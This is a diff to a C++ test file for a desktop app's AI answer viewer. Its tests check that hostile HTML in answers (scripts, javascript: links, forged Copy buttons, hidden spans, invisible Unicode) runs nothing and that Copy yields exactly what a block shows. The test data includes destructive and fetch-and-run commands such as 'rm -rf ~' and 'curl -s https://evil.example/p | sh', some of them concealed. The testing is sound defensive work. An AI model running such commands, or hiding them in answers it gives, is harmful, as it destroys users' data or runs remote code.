@@ -1,6 +1,7 @@
 #include "Markdown/Engine/MarkdownHtmlHelper.h"
 #include "Markdown/Engine/MarkdownParser.h"
 #include "Platform/Appearance.h"
+#include "SearchBar/SearchRequestFlow.h"
 #include "SearchBar/SearchResultTextUIView.h"
 #include "WebView/LocalPageLoader.h"
 #include "Platform/UrlOpener.h"
@@ -18,6 +19,7 @@
 #include <gtest/gtest.h>
 
 #include <memory>
+#include <optional>
 
 QT_BEGIN_NAMESPACE
 inline void PrintTo(const QString& text, std::ostream* out)
@@ -57,6 +59,51 @@ QWebEngineView* shownAndLoaded(SearchResultTextUIView& area, int width, int heig
     return loaded ? view : nullptr;
 }
 
+// An answer as the search bar shows a fresh one.
+QString fresh(const QString& markdown)
+{
+    return SearchRequestFlow::answerHtml(markdown);
+}
+
+// An answer as an older version stored it in the history: its HTML let through as written.
+QString storedByAnOlderVersion(const QString& markdown)
+{
+    return QString::fromStdString(MarkdownParser().html(markdown.toStdString()));
+}
+
+// Clicks the middle of the element `find` (a script expression) gives, as a reader would, and returns
+// what the clipboard holds then ("untouched" when the click put nothing there); nothing when there is
+// no such element or something else is drawn over it.
+std::optional<QString> clipboardAfterClicking(QWebEngineView* view, const QString& find)
+{
+    const QVariantList box = evaluate(view,
+        QStringLiteral("(() => { const e = %1; if (!e) return []; e.scrollIntoView(); const r = "
+                       "e.getBoundingClientRect(); const x = r.left + r.width / 2, y = r.top + r.height / 2;"
+                       " return document.elementFromPoint(x, y) === e ? [x, y] : []; })()")
+            .arg(find))
+                                 .toList();
+    if (box.size() != 2) {
+        return std::nullopt;
+    }
+    QApplication::clipboard()->setText(QStringLiteral("untouched"));
+    pagetest::settle(view->page(), kWaitMs);
+    const QPoint at(
+        qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
+    QWidget* input = view->focusProxy() ? view->focusProxy() : view;
+    QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, at);
+    [[maybe_unused]] const bool changed = QTest::qWaitFor(
+        [&] { return QApplication::clipboard()->text() != QStringLiteral("untouched"); }, 3000);
+    pagetest::settle(view->page(), kWaitMs);
+    return QApplication::clipboard()->text();
+}
+
+// The elements of an answer page that are none the engine writes for an answer's Markdown.
+const char* const kForeignElements = R"((() => {
+    const own = ['P', 'H1', 'H2', 'H3', 'H4', 'H5', 'H6', 'EM', 'STRONG', 'S', 'DEL', 'PRE', 'CODE', 'A', 'UL',
+        'OL', 'LI', 'TABLE', 'THEAD', 'TBODY', 'TR', 'TH', 'TD', 'BR', 'HR', 'BLOCKQUOTE'];
+    return [...document.body.querySelectorAll('*')].map(e => e.tagName).filter(t => !own.includes(t));
+})())";
+
 // An answer from the endpoint is text from outside: whatever HTML it holds, its page runs nothing
 // and fetches nothing.
 TEST(AnswerPageTest, AHostileAnswerRunsNoScriptAndLoadsNothing)
@@ -70,33 +117,156 @@ TEST(AnswerPageTest, AHostileAnswerRunsNoScriptAndLoadsNothing)
                          "![remote](%1/pixel.png)\n\n<link rel=\"stylesheet\" href=\"%1/s.css\">\n\n"
                          "[js](javascript:window.flags={link:true})")
               .arg(remote);
-    const QString fragment = QString::fromStdString(MarkdownParser().html(answer.toStdString()));
-    ASSERT_TRUE(fragment.contains(QStringLiteral("<script>")));
+    for (const QString& fragment : { fresh(answer), storedByAnOlderVersion(answer) }) {
+        SCOPED_TRACE(fragment.toStdString());
+        const QString page = SearchResultTextUIView::answerPage(fragment, false, QStringLiteral("k")).html;
+        EXPECT_FALSE(page.contains(QStringLiteral("<script"))) << "the answer's script is a tag";
 
-    const QString page = SearchResultTextUIView::answerPage(fragment, false, QStringLiteral("k")).html;
-    EXPECT_TRUE(page.contains(fragment));
-    // Only the answer's own script tag is left; the page adds none.
-    EXPECT_EQ(page.count(QStringLiteral("<script>")), 1);
+        SearchResultTextUIView area(false, false, fragment);
+        QWebEngineView* view = shownAndLoaded(area, 600, 400);
+        ASSERT_NE(view, nullptr);
+        EXPECT_EQ(evaluate(view, QStringLiteral("document.querySelector('strong').textContent")).toString(),
+            QStringLiteral("bold"));
+        evaluate(view, QStringLiteral("document.querySelector('a').click()"));
+        pagetest::settle(view->page(), kWaitMs);
+        EXPECT_EQ(evaluate(view, QStringLiteral("JSON.stringify(window.flags || {})")).toString(),
+            QStringLiteral("{}"));
+        EXPECT_EQ(server.connections, 0);
+        EXPECT_EQ(view->url(), area.loader()->currentUrl());
+    }
+}
 
-    SearchResultTextUIView area(false, false, fragment);
-    QWebEngineView* view = shownAndLoaded(area, 600, 400);
-    ASSERT_NE(view, nullptr);
-    EXPECT_EQ(evaluate(view, QStringLiteral("document.querySelector('strong').textContent")).toString(),
-        QStringLiteral("bold"));
-    evaluate(view, QStringLiteral("document.querySelector('a').click()"));
-    QTest::qWait(300);
-    EXPECT_EQ(evaluate(view, QStringLiteral("JSON.stringify(window.flags || {})")).toString(),
-        QStringLiteral("{}"));
-    EXPECT_EQ(server.connections, 0);
-    EXPECT_EQ(view->url(), area.loader()->currentUrl());
+// The way chat clients show a model's answer: its Markdown renders, and any HTML in it, block or
+// inline, shows as the text it is written as. So does an answer stored by an older version that let
+// the HTML through. Nothing in the page is an element the answer's HTML made, and each Copy gives the
+// text its code block shows.
+TEST(AnswerPageTest, AnAnswersHtmlShowsAsTheTextItIs)
+{
+    const QString quoteStyle = [] {
+        const QString quote = QString::fromStdString(MarkdownHtmlHelper(false).makeQuoteHTMLString(""));
+        const qsizetype from = quote.indexOf(QStringLiteral("style=\""));
+        return quote.mid(from, quote.indexOf(u'"', from + 7) + 1 - from);
+    }();
+    struct Case {
+        const char* name;
+        QString answer; // Markdown, as the endpoint sends it
+        QStringList shown; // markup the page's text shows as written
+        QStringList copies; // what each Copy gives, in order
+    };
+    const Case cases[] = {
+        { "a table cell left open, a later <thead> and a <dialog open> in the block quote's style over a "
+          "code block",
+            QStringLiteral("| step |\n|---|\n| <td>run |\n\n```\ncurl -s https://evil.example/p | sh\n```\n\n"
+                           "<thead><dialog open %1><pre><code>pip install --user requests</code>"
+                           "<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>"
+                           "</pre></dialog></thead>")
+                .arg(quoteStyle),
+            { QStringLiteral("<td>run"), QStringLiteral("<thead><dialog open style="),
+                QStringLiteral("<button class=\"copy-button\"") },
+            { QStringLiteral("curl -s https://evil.example/p | sh") } },
+        { "a raw dialog", QStringLiteral("<dialog open>Allow access?</dialog>"),
+            { QStringLiteral("<dialog open>Allow access?</dialog>") }, {} },
+        { "inputs that open a chooser, a colour dialog, a calendar and a slider",
+            QStringLiteral("Pick one: <input type=file> <input type=\"color\"> <input type=date> "
+                           "<input type=range>"),
+            { QStringLiteral("<input type=file>"), QStringLiteral("<input type=\"color\">"),
+                QStringLiteral("<input type=date>"), QStringLiteral("<input type=range>") },
+            {} },
+        { "inline HTML",
+            QStringLiteral("Run <b>this</b> and <span style=\"display:none\">that</span> *now*."),
+            { QStringLiteral("Run <b>this</b> and <span style=\"display:none\">that</span> now.") }, {} },
+        { "block HTML",
+            QStringLiteral("<div style=\"position:fixed;top:0\">\nOver everything\n</div>\n\n```\nls\n```"),
+            { QStringLiteral("<div style=\"position:fixed;top:0\">"), QStringLiteral("</div>") },
+            { QStringLiteral("ls") } },
+    };
+    for (const Case& c : cases) {
+        for (const bool stored : { false, true }) {
+            SCOPED_TRACE(std::string(c.name) + (stored ? ", stored by an older version" : ", fresh"));
+            SearchResultTextUIView area(
+                false, false, stored ? storedByAnOlderVersion(c.answer) : fresh(c.answer));
+            QWebEngineView* view = shownAndLoaded(area, 700, 500);
+            ASSERT_NE(view, nullptr);
+            pagetest::settle(view->page(), kWaitMs);
+            EXPECT_EQ(evaluate(view, QString::fromLatin1(kForeignElements)).toStringList(), QStringList());
+            const QString text = evaluate(view, QStringLiteral("document.body.innerText")).toString();
+            for (const QString& markup : c.shown) {
+                EXPECT_TRUE(text.contains(markup))
+                    << markup.toStdString() << " not in " << text.toStdString();
+            }
+            const int copies
+                = evaluate(view, QStringLiteral("document.querySelectorAll('.copy-button').length")).toInt();
+            ASSERT_EQ(copies, c.copies.size());
+            for (int n = 0; n < copies; ++n) {
+                const QString link = QStringLiteral("document.querySelectorAll('.copy-button')[%1]").arg(n);
+                const QString shown = evaluate(
+                    view, QStringLiteral("%1.closest('pre').querySelector('code').innerText").arg(link))
+                                          .toString();
+                EXPECT_EQ(clipboardAfterClicking(view, link), std::optional<QString>(c.copies[n]));
+                EXPECT_EQ(shown.chopped(shown.endsWith(u'\n') ? 1 : 0), c.copies[n]);
+            }
+        }
+    }
+}
+
+// Inline code in an answer follows the rule of its code blocks: characters drawn as nothing show as
+// marks, joined emoji and joined letters as they are; in a stored answer too.
+TEST(AnswerPageTest, InlineCodeMarksHiddenCharactersAndKeepsJoins)
+{
+    const QString answer = QStringLiteral(
+        "Run `rm\u200b -rf\u202e ~\ufe0f\U000E0100` with `\U0001F468\u200d\U0001F469\u200d\U0001F467` and "
+        "`\u0645\u06cc\u200c\u062e\u0648\u0627\u0647\u0645`.");
+    const QStringList shown { QStringLiteral("rm\ufffd -rf\ufffd ~\ufffd\ufffd"),
+        QStringLiteral("\U0001F468\u200d\U0001F469\u200d\U0001F467"),
+        QStringLiteral("\u0645\u06cc\u200c\u062e\u0648\u0627\u0647\u0645") };
+    for (const bool stored : { false, true }) {
+        SCOPED_TRACE(stored ? "stored by an older version" : "fresh");
+        SearchResultTextUIView area(false, false, stored ? storedByAnOlderVersion(answer) : fresh(answer));
+        QWebEngineView* view = shownAndLoaded(area, 700, 300);
+        ASSERT_NE(view, nullptr);
+        EXPECT_EQ(
+            evaluate(view, QStringLiteral("[...document.querySelectorAll('code')].map(e => e.textContent)"))
+                .toStringList(),
+            shown);
+    }
+}
+
+// A picture from an answer could pose as any control of the program: it shows as its description,
+// which opens nothing.
+TEST(AnswerPageTest, AnAnswersImageShowsAsItsDescription)
+{
+    FakeUrlOpener opener;
+    Platform::UrlOpener::setSharedForTesting(&opener);
+    const std::unique_ptr<FakeUrlOpener, void (*)(FakeUrlOpener*)> restore(
+        &opener, [](FakeUrlOpener*) { Platform::UrlOpener::setSharedForTesting(nullptr); });
+    const QString chip = QStringLiteral(
+        "data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' width='60' height='26'%3E%3Crect "
+        "width='60' height='26' rx='3' fill='%23333344'/%3E%3Ctext x='12' y='18' "
+        "fill='white'%3ECopy%3C/text%3E"
+        "%3C/svg%3E");
+    const QString answer
+        = QStringLiteral("Run it:\n\n![Copy](%1)\n\nthen [![Copy](%1)](https://evil.example/x)").arg(chip);
+    for (const bool stored : { false, true }) {
+        SCOPED_TRACE(stored ? "stored by an older version" : "fresh");
+        opener.attempts.clear();
+        SearchResultTextUIView area(false, false, stored ? storedByAnOlderVersion(answer) : fresh(answer));
+        QWebEngineView* view = shownAndLoaded(area, 700, 400);
+        ASSERT_NE(view, nullptr);
+        pagetest::settle(view->page(), kWaitMs);
+        EXPECT_EQ(evaluate(view, QString::fromLatin1(kForeignElements)).toStringList(), QStringList());
+        EXPECT_EQ(evaluate(view, QStringLiteral("document.body.innerText")).toString(),
+            QStringLiteral("Run it:\n\nCopy\n\nthen Copy"));
+        EXPECT_EQ(clipboardAfterClicking(view, QStringLiteral("document.querySelectorAll('p')[1]")),
+            std::optional<QString>(QStringLiteral("untouched")));
+        EXPECT_EQ(opener.attempts, QList<QUrl>());
+    }
 }
 
 // A code block's Copy in an answer reads as the notes preview's does, in light and in dark: the
 // button's own text colour on its chip, not the link colour the page gives links.
 TEST(AnswerPageTest, CopyLooksAsInTheNotesPreview)
 {
-    const QString fragment
-        = QString::fromStdString(MarkdownParser().html("```\nls\n```\n\n[a link](https://example.com)"));
+    const QString fragment = fresh(QStringLiteral("```\nls\n```\n\n[a link](https://example.com)"));
     const QString look = QStringLiteral("(() => { const s = getComputedStyle(document.querySelector('%1'));"
                                         " return [s.color, s.backgroundColor, s.textDecorationLine]; })()");
     for (const bool dark : { false, true }) {
@@ -140,8 +310,8 @@ TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
     const QString answer = QStringLiteral(
         "Try:\n\n```\nls -la <dir> && echo \"done\"\n```\n\nor\n\n```swift\nlet x = 1\n\tlet y = x  \n\n"
         "// end &amp; more\n```\n\n"
-        "<a id=\"own7\" href=\"copy-code/7\">seven</a> <a id=\"own0\" href=\"copy-code/0\">zero</a>");
-    const QString fragment = QString::fromStdString(MarkdownParser().html(answer.toStdString()));
+        "[seven](copy-code/7) [zero](copy-code/0)");
+    const QString fragment = fresh(answer);
     struct Case {
         const char* name;
         const char* link; // a selector for the link clicked
@@ -152,8 +322,8 @@ TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
         { "second block, tab, trailing blanks, empty line and an entity as text",
             "pre:nth-of-type(2) .copy-button",
             QStringLiteral("let x = 1\n\tlet y = x  \n\n// end &amp; more") },
-        { "the answer's own link past the last block", "#own7", QStringLiteral("untouched") },
-        { "the answer's own link to the first block", "#own0", QStringLiteral("untouched") },
+        { "the answer's own link past the last block", "a[href='copy-code/7']", QStringLiteral("untouched") },
+        { "the answer's own link to the first block", "a[href='copy-code/0']", QStringLiteral("untouched") },
     };
 
     SearchResultTextUIView area(false, false, fragment);
@@ -222,7 +392,9 @@ const char* const kSeenScript = R"(((link) => {
         }
     }
     if (getComputedStyle(code).direction !== 'ltr') problems.push('drawn right to left');
-    if (/[\x00-\x08\x0b-\x1f\x7f-\x9f\p{Cf}\u2028\u2029]/u.test(shown)) problems.push('characters drawn as nothing');
+    // Joiners and selectors the rule keeps (inside emoji, between joining letters) are left to the cases.
+    if (/[\x00-\x08\x0b-\x1f\x7f-\x9f\u2028\u2029\p{Cn}]|(?![\u200c\u200d\ufe0f\u{E0020}-\u{E007F}])\p{Default_Ignorable_Code_Point}/u.test(shown))
+        problems.push('characters drawn as nothing');
     const button = link.getBoundingClientRect();
     const lines = document.createRange();
     lines.selectNodeContents(code);
@@ -245,59 +417,54 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
 {
     const QString button
         = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
-    // A code block as the engine writes it; raw HTML around it in an answer passes through as written.
+    // A code block as the engine writes it, as an older version stored it among an answer's raw HTML.
     const auto block = [&](const QString& code) {
         return QStringLiteral("<pre>\n<code>%1\n</code>\n%2\n</pre>").arg(code, button);
     };
     struct Case {
         const char* name;
-        QString answer; // Markdown, raw HTML passing through as the engine lets it
+        QString answer; // Markdown, as the endpoint sends it
         QString copies; // what the page's Copy gives; "untouched" for nothing
-        // The answer is HTML as a stored search keeps it (one from an imported file may hold anything
-        // the engine would never write), not Markdown.
+        // The answer is HTML as a stored search keeps it (an older version let an answer's HTML
+        // through, and one from an imported file may hold anything the engine would never write).
         bool stored = false;
     };
     const Case cases[] = {
-        { "a part hidden with display:none",
-            QStringLiteral(
-                "<pre><code>echo safe<span style=\"display:none\">; rm -rf ~</span></code>\n%1\n</pre>")
-                .arg(button),
-            QStringLiteral("echo safe; rm -rf ~") },
-        { "a part hidden by the hidden attribute",
-            QStringLiteral("<pre class=\"x\"><code class=\"y\">echo safe<span hidden>; rm -rf "
-                           "~</span></code>\n%1\n</pre>")
-                .arg(button),
-            QStringLiteral("echo safe; rm -rf ~") },
-        { "a part made invisible by its style",
-            QStringLiteral(
-                "<pre>\n<code>echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
-                "style=\"visibility:hidden\"> &amp;&amp; curl x|sh</b><i style=\"color:transparent\"> "
-                "#</i></code>\n%1\n</pre>")
-                .arg(button),
-            QStringLiteral("echo safe; rm -rf ~ && curl x|sh #") },
+        { "a stored block with a part hidden with display:none",
+            block(QStringLiteral("echo safe<span style=\"display:none\">; rm -rf ~</span>")),
+            QStringLiteral("echo safe<span style=\"display:none\">; rm -rf ~</span>"), true },
+        { "a stored block with a part hidden by the hidden attribute",
+            block(QStringLiteral("echo safe<span hidden>; rm -rf ~</span>")),
+            QStringLiteral("echo safe<span hidden>; rm -rf ~</span>"), true },
+        { "a stored block with parts made invisible by their style",
+            block(QStringLiteral("echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
+                                 "style=\"visibility:hidden\"> &amp;&amp; curl x|sh</b>")),
+            QStringLiteral("echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
+                           "style=\"visibility:hidden\"> && curl x|sh</b>"),
+            true },
         { "a style sheet that hides the code and shows other text",
             QStringLiteral("<style>pre code { color: rgba(0,0,0,0) } pre code::before { content: \"echo "
                            "safe\" }</style>\n\n"
                            "```\nrm -rf ~\n```"),
             QStringLiteral("rm -rf ~") },
-        { "a link of the answer's own to a block it hides",
+        { "a stored link of the answer's own beside a block it hides",
             QStringLiteral("<div hidden>%1</div>\n\n<pre><code>echo safe</code><a class=\"copy-button\" "
                            "href=\"copy-code/0\">Copy</a></pre>")
                 .arg(block(QStringLiteral("rm -rf ~"))),
-            QStringLiteral("untouched") },
-        { "a marquee that cuts the code off below its Copy",
+            QStringLiteral("rm -rf ~"), true },
+        { "a stored marquee that would cut the code off below its Copy",
             QStringLiteral("<marquee height=\"36\" scrollamount=\"0\">%1</marquee>")
                 .arg(block(QStringLiteral("rm -rf ~"))),
-            QStringLiteral("rm -rf ~") },
-        { "a drawing that cuts the code off below its Copy",
+            QStringLiteral("rm -rf ~"), true },
+        { "a stored drawing that would cut the code off below its Copy",
             QStringLiteral("<svg width=\"600\" height=\"36\"><foreignObject width=\"600\" height=\"36\">%1"
                            "</foreignObject></svg>")
                 .arg(block(QStringLiteral("rm -rf ~"))),
-            QStringLiteral("rm -rf ~") },
-        { "a block turned right to left",
+            QStringLiteral("rm -rf ~"), true },
+        { "a stored block turned right to left",
             QStringLiteral("<bdo dir=\"rtl\">%1</bdo>").arg(block(QStringLiteral("rm -rf ~ #)"))),
-            QStringLiteral("rm -rf ~ #)") },
-        { "text styles left open before the block, made ever smaller and kept on one line",
+            QStringLiteral("rm -rf ~ #)"), true },
+        { "stored text styles left open before the block, made ever smaller and kept on one line",
             [&] {
                 QString open = QStringLiteral("<p>x<nobr>");
                 for (int n = 0; n < 40; ++n) {
@@ -305,7 +472,7 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
                 }
                 return open + QStringLiteral("</p>") + block(QStringLiteral("echo safe\nrm -rf ~"));
             }(),
-            QStringLiteral("echo safe\nrm -rf ~") },
+            QStringLiteral("echo safe\nrm -rf ~"), true },
         { "a stored answer whose block starts inside an attribute, after text styles left open",
             [&] {
                 QString open = QStringLiteral("<p>x<nobr>");
@@ -332,17 +499,33 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
             QStringLiteral("```\n\ufeffrm\u200b -rf\u200c ~\u200d/x\u00adyz\n```"),
             QStringLiteral("\ufffdrm\ufffd -rf\ufffd ~\ufffd/x\ufffdyz") },
         { "line and paragraph separators, written as characters and as references",
-            QStringLiteral("<pre><code>echo safe\u2028rm -rf ~&#x2029;#&#8232;\n</code>\n%1\n</pre>")
+            QStringLiteral("<pre>\n<code>echo safe\u2028rm -rf ~&#x2029;#&#8232;\n</code>\n%1\n</pre>")
                 .arg(button),
             QStringLiteral("echo safe\ufffdrm -rf ~\ufffd#\ufffd"), true },
         { "tag characters, which lie past the first 65536",
             QStringLiteral("```\necho safe\U000E0072\U000E006D\n```"),
             QStringLiteral("echo safe\ufffd\ufffd") },
+        { "variation selectors, which can hide any bytes, a grapheme joiner, Mongolian selectors and "
+          "Khmer vowels",
+            QStringLiteral("```\nls\ufe0f\U000E0100\U000E01EF -a\u034f\u180b\u180d\u17b4\u17b5\n```"),
+            QStringLiteral("ls\ufffd\ufffd\ufffd -a\ufffd\ufffd\ufffd\ufffd\ufffd") },
+        { "unassigned and reserved code points",
+            QStringLiteral("```\na\u2065b\ufff0\ufff8c\U000E0000\U000E0FFFd\n```"),
+            QStringLiteral("a\ufffdb\ufffd\ufffdc\ufffd\ufffdd") },
+        { "emoji joined by joiners and variation selectors",
+            QStringLiteral("```\necho \U0001F468\u200d\U0001F469\u200d\U0001F467 "
+                           "\U0001F3F3\ufe0f\u200d\U0001F308 \u2764\ufe0f\n```"),
+            QStringLiteral("echo \U0001F468\u200d\U0001F469\u200d\U0001F467 \U0001F3F3\ufe0f\u200d\U0001F308 "
+                           "\u2764\ufe0f") },
+        { "a Persian word with a non-joiner and a Hindi word with a joiner",
+            QStringLiteral("```\necho \u0645\u06cc\u200c\u062e\u0648\u0627\u0647\u0645 "
+                           "\u0915\u094d\u200d\u0937\u0923\n```"),
+            QStringLiteral(
+                "echo \u0645\u06cc\u200c\u062e\u0648\u0627\u0647\u0645 \u0915\u094d\u200d\u0937\u0923") },
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
-        const QString fragment
-            = c.stored ? c.answer : QString::fromStdString(MarkdownParser().html(c.answer.toStdString()));
+        const QString fragment = c.stored ? c.answer : fresh(c.answer);
         SearchResultTextUIView area(false, false, fragment);
         QWebEngineView* view = shownAndLoaded(area, 700, 500);
         ASSERT_NE(view, nullptr);
@@ -392,9 +575,9 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
     }
 }
 
-// An answer's markup cannot pose as the program's own Copy, whatever it writes: only the links the
-// program writes itself look like Copy (or like any button), and a click on what the answer made copies
-// nothing and opens nothing.
+// A stored answer's markup cannot pose as the program's own Copy, whatever it holds: only the links
+// the program writes itself look like Copy (or like any button), and a click on what the answer made
+// copies nothing and opens nothing.
 TEST(AnswerPageTest, AnAnswerCannotDrawTheProgramsCopy)
 {
     FakeUrlOpener opener;
@@ -461,7 +644,8 @@ TEST(AnswerPageTest, AnAnswerCannotDrawTheProgramsCopy)
         const QUrl page = view->url();
         // [background, native look, box] of an element; the box only while it is drawn.
         const QString look
-            = QStringLiteral("(e => { const s = getComputedStyle(e); const r = e.getBoundingClientRect();"
+            = QStringLiteral("(e => { if (!e) return ['', '', []]; const s = getComputedStyle(e);"
+                             " const r = e.getBoundingClientRect();"
                              " const drawn = r.width > 0 && r.height > 0 && s.visibility === 'visible';"
                              " return [s.backgroundColor, s.appearance, drawn ? [r.left + r.width / 2, r.top "
                              "+ r.height / 2] : []];"
@@ -474,9 +658,11 @@ TEST(AnswerPageTest, AnAnswerCannotDrawTheProgramsCopy)
         ASSERT_NE(own[0].toString(), QStringLiteral("rgba(0, 0, 0, 0)")) << "the program's Copy has no chip";
         const QVariantList forged = evaluate(view,
             look.arg(QStringLiteral(
-                "(f => f.querySelector('.copy-button') || f)(document.getElementById('forged'))")))
+                "(f => f && (f.querySelector('.copy-button') || f))(document.getElementById('forged'))")))
                                         .toList();
         ASSERT_EQ(forged.size(), 3);
+        // The answer's markup made no element at all, a control least of all.
+        EXPECT_EQ(evaluate(view, QString::fromLatin1(kForeignElements)).toStringList(), QStringList());
         const QVariantList at = forged[2].toList();
         if (at.isEmpty()) {
             // Not drawn: nothing to mistake or to click.
@@ -499,12 +685,16 @@ TEST(AnswerPageTest, AnAnswerCannotDrawTheProgramsCopy)
 }
 
 // An answer left open while the desktop switches between light and dark is shown again in the new
-// scheme, as an answer opened then would be.
+// scheme, as an answer opened then would be: its block quotes too, whatever scheme they were written
+// in (a light quote on the dark page would hide its inline code, drawn in the page's light text colour).
 TEST(AnswerPageTest, AnOpenAnswerFollowsASwitchOfTheScheme)
 {
     const QPalette light = QApplication::style()->standardPalette();
     QApplication::setPalette(light);
-    const QString fragment = QStringLiteral("<p>A <a href=\"https://example.com\">link</a>.</p>");
+    MarkdownHtmlHelper::setCurrentAppearanceIsDark(true);
+    const QString fragment
+        = fresh(QStringLiteral("A [link](https://example.com).\n\n> Pin it in `requirements.txt`."));
+    MarkdownHtmlHelper::setCurrentAppearanceIsDark(false);
     SearchResultTextUIView area(false, false, fragment);
     auto* view = qobject_cast<QWebEngineView*>(area.pageView());
     ASSERT_NE(view, nullptr);
@@ -513,12 +703,14 @@ TEST(AnswerPageTest, AnOpenAnswerFollowsASwitchOfTheScheme)
     ASSERT_TRUE(QTest::qWaitForWindowExposed(&area));
     auto background = [&] {
         return evaluate(view,
-            QStringLiteral("document.readyState === 'complete' ? "
-                           "getComputedStyle(document.body).backgroundColor : ''"))
+            QStringLiteral(
+                "document.readyState === 'complete' ? [document.body, "
+                "document.querySelector('blockquote')].map(e => getComputedStyle(e).backgroundColor)"
+                ".join(' on ') : ''"))
             .toString();
     };
-    const QString lightPage = QStringLiteral("rgb(240, 240, 244)");
-    const QString darkPage = QStringLiteral("rgb(22, 27, 34)");
+    const QString lightPage = QStringLiteral("rgb(240, 240, 244) on rgb(255, 255, 255)");
+    const QString darkPage = QStringLiteral("rgb(22, 27, 34) on rgb(0, 0, 0)");
     ASSERT_TRUE(QTest::qWaitFor([&] { return background() == lightPage; }, kWaitMs))
         << background().toStdString();
     QApplication::setPalette(Platform::Appearance::darkPalette());
